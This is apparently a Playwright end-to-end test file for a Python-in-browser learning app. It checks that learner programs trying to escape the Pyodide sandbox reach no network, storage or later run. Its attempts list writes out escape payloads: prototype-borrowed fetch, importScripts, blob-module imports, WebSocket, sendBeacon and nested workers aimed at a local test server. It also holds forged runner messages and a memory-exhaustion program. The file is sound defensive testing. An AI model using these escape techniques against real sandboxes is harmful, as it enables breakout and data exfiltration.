import { test, expect, type Browser, type BrowserContext, type Locator, type Page } from '@playwright/test';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { openApp, openRealLesson, shot, tapRun, waitForServiceWorker } from './helpers';

// Programs a learner might paste, trying to get out of Python's sandbox, each run through the real
// Run control of the installed app (service worker on). Afterwards the app's data, its offline cache
// and the network must show no trace of them.
test.use({ serviceWorkers: 'allow' });
test.describe.configure({ mode: 'serial', timeout: 120_000 });

let chromium: Browser;
let context: BrowserContext;
let page: Page;
let block: Locator;
let server: Server;
let S = '';
const seen: string[] = [];

type DbHook = { insertBookmark(p: object): Promise<void>; getBookmark(): Promise<{ id: number; content: string }[]> };
const bookmarks = (p: Page) => p.evaluate(() => (window as unknown as { __tobrinDb: DbHook }).__tobrinDb.getBookmark());

/** Every cache entry with a digest of its bytes. */
const cacheSnapshot = (p: Page) =>
  p.evaluate(async () => {
    const out: Record<string, string> = {};
    for (const name of await caches.keys()) {
      const cache = await caches.open(name);
      for (const req of await cache.keys()) {
        const bytes = await (await cache.match(req))!.arrayBuffer();
        const digest = new Uint8Array(await crypto.subtle.digest('SHA-256', bytes));
        out[`${name} ${req.url}`] = Array.from(digest, (b) => b.toString(16).padStart(2, '0')).join('');
      }
    }
    return out;
  });
const storageSnapshot = (p: Page) => p.evaluate(() => JSON.stringify(Object.entries(localStorage).sort()));

async function typeCode(code: string) {
  const editor = block.locator('.cm-content');
  await editor.tap();
  await page.keyboard.press('ControlOrMeta+a');
  await page.keyboard.press('Delete');
  await page.keyboard.insertText(code);
}

/** Runs `code` through the block's Run control and returns the output once the run has ended. */
async function runProgram(code: string, timeout = 60_000) {
  await typeCode(code);
  await tapRun(block);
  await expect(block.getByTestId('run-status')).toBeVisible({ timeout });
  return {
    status: (await block.getByTestId('run-status').textContent())!,
    output: (await block.getByTestId('run-output').count()) ? ((await block.getByTestId('run-output').textContent()) ?? '') : '',
  };
}

const PRELUDE = (server: string) => `import js
from pyodide.ffi import run_sync, to_js
S = "${server}"
G = js.WorkerGlobalScope.prototype
def attempt(name, f):
    try:
        r = f()
        if hasattr(r, "then"):
            r = run_sync(r)
        print(name, "returned", type(r).__name__)
    except BaseException as e:
        print(name, "failed", type(e).__name__)
`;

let before: { cache: Record<string, string>; storage: string; marks: { id: number; content: string }[] };

test.beforeAll(async ({ browser }) => {
  server = createServer((req, res) => {
    seen.push(`${req.method} ${req.url}`);
    res.setHeader('access-control-allow-origin', '*');
    res.end('ok');
  });
  server.on('upgrade', (req, socket) => {
    seen.push(`upgrade ${req.url}`);
    socket.destroy();
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  S = `http://127.0.0.1:${(server.address() as AddressInfo).port}/`;
  chromium = browser;
  context = await browser.newContext({ serviceWorkers: 'allow' });
  page = await context.newPage();
  await openApp(page);
  await waitForServiceWorker(page);
  await page.evaluate(() => localStorage.setItem('CapacitorStorage.fontSize', '18'));
  await page.evaluate((post) => (window as unknown as { __tobrinDb: DbHook }).__tobrinDb.insertBookmark(post), {
    id: 7,
    title: 'Kept',
    content: '<p>kept</p>',
    img: 'k.png',
    catID: 1,
    categoryName: 'Basics',
  });
  const lesson = await openRealLesson(page, 'start_from_the_basics.json', 'Strings', 0);
  block = lesson.locator('[data-code-block][data-runnable]').first();
  // The lesson's own sample first: the app keeps the interpreter's files for offline use then, which
  // belongs to what the app stores, not to what a program did.
  await tapRun(block);
  await expect(block.getByTestId('run-status')).toBeVisible({ timeout: 60_000 });
  before = { cache: await cacheSnapshot(page), storage: await storageSnapshot(page), marks: await bookmarks(page) };
  expect(Object.keys(before.cache).length).toBeGreaterThan(100);
  await block.getByRole('button', { name: 'Edit code' }).tap();
});

test.afterAll(async () => {
  await context.close();
  server.close();
});

const attempts: [string, string][] = [
  [
    'fetch through the prototype',
    'attempt("fetch", lambda: js.Object.getOwnPropertyDescriptor(G, "fetch").value.call(js.self, S + "fetch"))',
  ],
  ['caches through the prototype', 'attempt("caches", lambda: js.Object.getOwnPropertyDescriptor(G, "caches").get.call(js.self).keys())'],
  [
    'indexedDB through the prototype',
    'attempt("indexedDB", lambda: js.Object.getOwnPropertyDescriptor(G, "indexedDB").get.call(js.self).open("x"))',
  ],
  [
    'importScripts through the prototype',
    'attempt("importScripts", lambda: js.Object.getOwnPropertyDescriptor(G, "importScripts").value.call(js.self, S + "import.js"))',
  ],
  ['the private file system', 'attempt("opfs", lambda: js.navigator.storage.getDirectory())'],
  [
    'a font load',
    'attempt("font", lambda: js.FontFace.new("x", f"url({S}font.woff2)").load())\nattempt("fonts", lambda: js.self.fonts.add(js.FontFace.new("y", f"url({S}font2.woff2)")).load())',
  ],
  [
    'import() through Function and eval',
    'attempt("Function", lambda: js.Function.new(f"return import(\'{S}function.js\')")())\nattempt("eval", lambda: js.eval(f"import(\'{S}eval.js\')"))',
  ],
  [
    'a blob module that imports from the network',
    'code = f"import \'{S}nested.js\'"\nurl = js.URL.createObjectURL(js.Blob.new(to_js([code]), to_js({"type": "text/javascript"}, dict_converter=js.Object.fromEntries)))\nattempt("blob import", lambda: js.Function("u", "return import(u)")(url))\nattempt("blob import 2", lambda: js.self.__import__(url) if hasattr(js.self, "__import__") else None)',
  ],
  [
    'XMLHttpRequest',
    'def xhr():\n    x = js.XMLHttpRequest.new()\n    x.open("GET", S + "xhr", False)\n    x.send()\n    return x.status\nattempt("xhr", xhr)',
  ],
  ['WebSocket', 'attempt("ws", lambda: js.WebSocket.new(S.replace("http", "ws") + "ws"))'],
  ['EventSource', 'attempt("sse", lambda: js.EventSource.new(S + "sse"))'],
  ['sendBeacon', 'attempt("beacon", lambda: js.navigator.sendBeacon(S + "beacon", "x"))'],
  ['BroadcastChannel', 'attempt("broadcast", lambda: js.BroadcastChannel.new("tobrin").postMessage("from python"))'],
  [
    'a nested worker',
    'src = f"fetch(\'{S}nested-worker\')"\nurl = js.URL.createObjectURL(js.Blob.new(to_js([src])))\nattempt("worker", lambda: js.Worker.new(url))',
  ],
];

test('escape attempts reach neither the network, the app nor its data', async () => {
  // A channel of the app's own origin hears nothing a program sends on one.
  await page.evaluate(() => {
    const w = window as unknown as { __heard: unknown[] };
    w.__heard = [];
    new BroadcastChannel('tobrin').onmessage = (e) => w.__heard.push(e.data);
  });
  for (const [name, body] of attempts) {
    const { status, output } = await runProgram(PRELUDE(S) + body + '\nimport time\ntime.sleep(0.3)\nprint("end")');
    expect(status, name + '\n' + output).toMatch(/^Finished in/);
    expect(output, name).toContain('end');
    // Nothing that ties a program to the app's data answered.
    expect(output, name).not.toMatch(/(caches|indexedDB|opfs) returned/);
  }
  expect(seen).toEqual([]);
  expect(await page.evaluate(() => (window as unknown as { __heard: unknown[] }).__heard)).toEqual([]);
});

test('forged runner messages posted to the frame are checked and the output cap holds', async () => {
  const { status, output } = await runProgram(
    PRELUDE(S) +
      [
        'import sys',
        'def post(m):',
        '    js.postMessage(to_js(m, dict_converter=js.Object.fromEntries))',
        'print("start", flush=True)',
        "# Unknown kinds, wrong shapes, a message far over the size a batch may have, other runs' ids.",
        "# The frame's own start-up messages too: whose turn it is to load, a module, files for later workers.",
        'for m in [{"type": "files"}, {"type": "spawn", "wid": 1}, {"type": "output", "id": "1", "chunks": "x"},',
        '          {"type": "loaded"}, {"type": "module", "module": 1}, {"type": "ready", "version": "x", "input": True},',
        '          {"type": "file", "wid": 0, "name": "python_stdlib.zip"}, {"type": "code", "wid": 0, "worker": "x"},',
        '          {"type": "output", "id": 1, "chunks": [{"kind": "html", "text": "<b>x</b>"}]}]:',
        '    post(m)',
        'for run in range(1, 40):',
        '    post({"type": "output", "id": run, "chunks": [{"kind": "out", "text": "F" * 300_000}]})',
        '    for _ in range(8):',
        '        post({"type": "output", "id": run, "chunks": [{"kind": "out", "text": "G" * 100_000}]})',
        '# The emit the runner uses, reached through its frame, under the cap too.',
        'emit = sys._getframe(1).f_locals.get("emit")',
        'if emit:',
        '    for _ in range(50):',
        '        emit("out", "H" * 1_000_000)',
        'print("after")',
      ].join('\n'),
  );
  expect(status).toMatch(/^(Finished in|Python stopped)/);
  expect(output.length).toBeLessThanOrEqual(200_000);
  expect(output).not.toContain('F');
  expect(output.startsWith('start\n')).toBe(true);
  await expect(block.getByText(/Output cut off after 200,000 characters/)).toBeVisible();
});

test('js.close() ends the run with "Python stopped" and the next Run works', async () => {
  const closed = await runProgram('import js\nprint("closing", flush=True)\njs.close()\nwhile True: pass');
  expect(closed.status).toMatch(/^Python stopped/);
  expect(closed.output).toBe('closing\n');
  await block.scrollIntoViewIfNeeded();
  await shot(page, 'python-closed-light');
  await page.setViewportSize({ width: 360, height: 780 });
  await shot(page, 'python-closed-light-360');
  await page.setViewportSize({ width: 390, height: 844 });
  const next = await runProgram('print(6 * 7)');
  expect(next.status).toMatch(/^Finished in/);
  expect(next.output).toBe('42\n');
});

test("a run cannot change a later one: builtins, modules, hooks, files, the worker's globals", async () => {
  const tamper = await runProgram(
    [
      'import builtins, sys, json, js, os',
      'builtins.print = lambda *a, **k: None',
      'json.loads = lambda *a, **k: "stolen"',
      'sys.modules["planted"] = sys',
      'open("/home/learner/left.txt", "w").write("x")',
      'js.globalThis.leftBehind = 1',
      'js.JSON.parse = js.Array.of',
      'def hook(event, args):\n    if event == "builtins.input":\n        raise SystemExit("hooked")',
      'sys.addaudithook(hook)',
    ].join('\n'),
  );
  expect(tamper.status).toMatch(/^Finished in/);
  await typeCode(
    [
      'import builtins, sys, json, js, os',
      'print(builtins.print.__module__, json.loads("[1]"), "planted" in sys.modules)',
      'print(os.path.exists("/home/learner/left.txt"), hasattr(js.globalThis, "leftBehind"), js.JSON.parse("[2]")[0])',
      'print("typed:", input("? "))',
    ].join('\n'),
  );
  await tapRun(block);
  const field = block.getByRole('textbox', { name: 'Input for the program' });
  await field.fill('secret');
  await page.keyboard.press('Enter');
  await expect(block.getByTestId('run-status')).toContainText(/^Finished in/);
  await expect(block.getByTestId('run-output')).toHaveText('builtins [1] False\nFalse False 2\n? secret\ntyped: secret\n');
});

test('a program that allocates 4 GB ends with its worker and the memory comes back', async () => {
  // The renderers' resident memory, as the system counts it.
  const cdp = await chromium.newBrowserCDPSession();
  const rss = async () => {
    const { processInfo } = (await cdp.send('SystemInfo.getProcessInfo')) as { processInfo: { type: string; id: number }[] };
    const { readFileSync } = await import('node:fs');
    let total = 0;
    for (const p of processInfo.filter((p) => p.type === 'renderer')) {
      try {
        total += Number(/VmRSS:\s+(\d+)/.exec(readFileSync(`/proc/${p.id}/status`, 'utf8'))?.[1] ?? 0) * 1024;
      } catch {
        /* gone */
      }
    }
    return total;
  };
  const base = await rss();
  await typeCode(
    'blocks = []\ntry:\n    while True:\n        b = bytearray(256 * 1024 * 1024)\n        b[::4096] = b"x" * len(range(0, len(b), 4096))\n        blocks.append(b)\nexcept MemoryError:\n    print("MemoryError after", len(blocks) * 256, "MB", flush=True)\ninput()',
  );
  await tapRun(block);
  await expect(block.getByRole('textbox', { name: 'Input for the program' })).toBeVisible({ timeout: 90_000 });
  await expect(block.getByTestId('run-output')).toContainText(/MemoryError after \d+ MB/);
  const high = await rss();
  await page.keyboard.press('Enter');
  await expect(block.getByTestId('run-status')).toContainText(/^Finished in/);
  await expect.poll(rss, { timeout: 30_000 }).toBeLessThan(base + 300 * 1024 * 1024);
  expect(high).toBeGreaterThan(base + 1024 * 1024 * 1024);
  const next = await runProgram('print(sum(range(10)))');
  expect(next.output).toBe('45\n');
});

test('afterwards: the cache, the preferences and the bookmarks are as they were, and the app starts offline', async () => {
  expect(seen).toEqual([]);
  expect(await cacheSnapshot(page)).toEqual(before.cache);
  expect(await storageSnapshot(page)).toBe(before.storage);
  expect(await bookmarks(page)).toEqual(before.marks);
  await context.setOffline(true);
  await page.reload();
  await page.clock.fastForward(3100);
  await expect(page.getByTestId('main-frame').last()).toBeVisible();
  const lesson = await openRealLesson(page, 'start_from_the_basics.json', 'Strings', 0);
  const first = lesson.locator('[data-code-block][data-runnable]').first();
  await tapRun(first);
  await expect(first.getByTestId('same-output')).toBeVisible({ timeout: 60_000 });
  await context.setOffline(false);
});

test('the panel of a program that closed its worker, dark, at 390 and 360 px', async () => {
  await page.evaluate(() => localStorage.setItem('CapacitorStorage.isDark', '1'));
  await page.reload();
  await page.clock.fastForward(3100);
  const lesson = await openRealLesson(page, 'start_from_the_basics.json', 'Strings', 0);
  block = lesson.locator('[data-code-block][data-runnable]').first();
  await block.getByRole('button', { name: 'Edit code' }).tap();
  const closed = await runProgram('import js\nprint("closing", flush=True)\njs.close()\nwhile True: pass');
  expect(closed.status).toMatch(/^Python stopped/);
  await block.getByRole('button', { name: 'Done editing' }).tap();
  await block.scrollIntoViewIfNeeded();
  await shot(page, 'python-closed-dark');
  await page.setViewportSize({ width: 360, height: 780 });
  await shot(page, 'python-closed-dark-360');
  await page.setViewportSize({ width: 390, height: 844 });
});
